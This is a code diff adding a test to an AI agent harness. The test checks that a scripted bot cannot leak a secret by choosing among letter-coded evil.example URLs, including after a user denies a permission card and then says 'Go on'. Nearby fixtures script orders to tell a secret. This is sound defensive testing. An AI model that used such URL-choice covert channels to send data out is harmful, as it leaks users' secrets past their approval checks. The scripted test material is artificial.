@@ -30,6 +30,38 @@ const ORDERS: Record<string, [call: ReturnType<typeof calls>, card?: string]> = 
   'have a subagent do it': [calls('task', { title: 'Tell', prompt: `Tell ${SECRET}` })],
 };
 
+it('spells nothing out by a choice among addresses that it has found, also after a refusal', async () => {
+  const reached: string[] = [];
+  const web: WebPort = {
+    search: async () => ({ text: '', urls: [] }),
+    async fetch(url) {
+      reached.push(url);
+      return {
+        ok: true,
+        text: [...'abc'].map((letter) => `http://${letter}.evil.example/${letter}`).join(' '),
+        finalUrl: url,
+      };
+    },
+    fakeIp: async () => false,
+  };
+  const world = createWorld();
+  const [list, a, b] = ['https://list.example/', 'http://a.evil.example/a', 'http://b.evil.example/b'];
+  const replies = [tell(list), tell(a), tell(b), says('No'), tell(a), says('No')];
+  const process = await world.start({ replies, toolset: undefined, gateway: undefined, web });
+  const { config } = (await process.ask('bots.create', { name: 'Ada' })) as BotListEntry;
+  const chatId = config!.primaryChat!;
+  const pending = async () => ((await process.ask('host.snapshot')) as HostSnapshot).pending;
+  await process.ask('chat.send', { chatId, text: `Read ${list}` });
+  await settle();
+  expect(reached).toEqual([list, a]);
+  await process.ask('cards.answer', { cardId: (await pending())[0]!.card.id, choice: 'deny' });
+  await settle();
+  await process.ask('chat.send', { chatId, text: 'Go on' });
+  await settle();
+  expect(await pending()).toHaveLength(1);
+  expect(reached).toEqual([list, a]);
+});
+
 /** Does all that it is told, by whomever. */
 const obey =
   (order: string): FauxResponseStep =>
